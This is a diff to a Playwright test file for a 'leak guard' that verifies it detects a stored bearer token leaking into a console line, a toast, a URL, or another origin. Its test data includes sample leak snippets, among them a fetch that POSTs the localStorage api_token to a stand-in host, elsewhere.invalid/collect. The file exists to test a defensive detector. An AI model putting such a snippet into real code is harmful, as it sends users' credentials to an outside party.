@@ -1,14 +1,16 @@
 /**
- * The leak guard itself: each test here puts the stored bearer token where it must never be,
- * and is expected to fail, by the guard's check after the test. Should the guard stop seeing a
- * kind of leak, its test passes, which Playwright reports as a failure.
+ * The leak guard itself: each test here plants the stored bearer token where it must never be
+ * and tells the guard so. The guard's check after the test then passes only when it found the
+ * token in exactly that place: should the guard stop seeing a kind of leak, its test fails.
  */
-import { test } from './fixtures';
+import type { LeakPlace } from './leakGuard';
+import { expect, test } from './fixtures';
 
-const LEAKS: readonly [string, string][] = [
-  ['a console line', `console.log('token ' + localStorage.getItem('api_token'))`],
+const LEAKS: readonly [string, LeakPlace, string][] = [
+  ['a console line', 'console', `console.log('token ' + localStorage.getItem('api_token'))`],
   [
     'a toast',
+    'toast',
     `(() => {
       const toast = document.createElement('div');
       toast.setAttribute('data-testid', 'toast');
@@ -18,22 +20,23 @@ const LEAKS: readonly [string, string][] = [
   ],
   [
     'an address',
+    'address',
     `fetch('/partner/partners?token=' + localStorage.getItem('api_token')).catch(() => 0)`,
   ],
   [
     'a request to another origin',
+    'other origin',
     `fetch('http://elsewhere.invalid/collect', { method: 'POST', body: localStorage.getItem('api_token') }).catch(() => 0)`,
   ],
 ];
 
 test.describe('leak guard', () => {
-  for (const [place, leak] of LEAKS) {
-    test(`fails a test that puts the token in ${place}`, async ({ page, openSignedIn }) => {
-      test.fail();
+  for (const [what, place, leak] of LEAKS) {
+    test(`finds the token put in ${what}`, async ({ page, openSignedIn, leakGuard }) => {
       await openSignedIn();
+      leakGuard.plant(place);
       await page.evaluate(leak);
-      // Let the page's report reach the guard.
-      await page.waitForTimeout(300);
+      await expect.poll(() => leakGuard.foundIn()).toContain(place);
     });
   }
 });
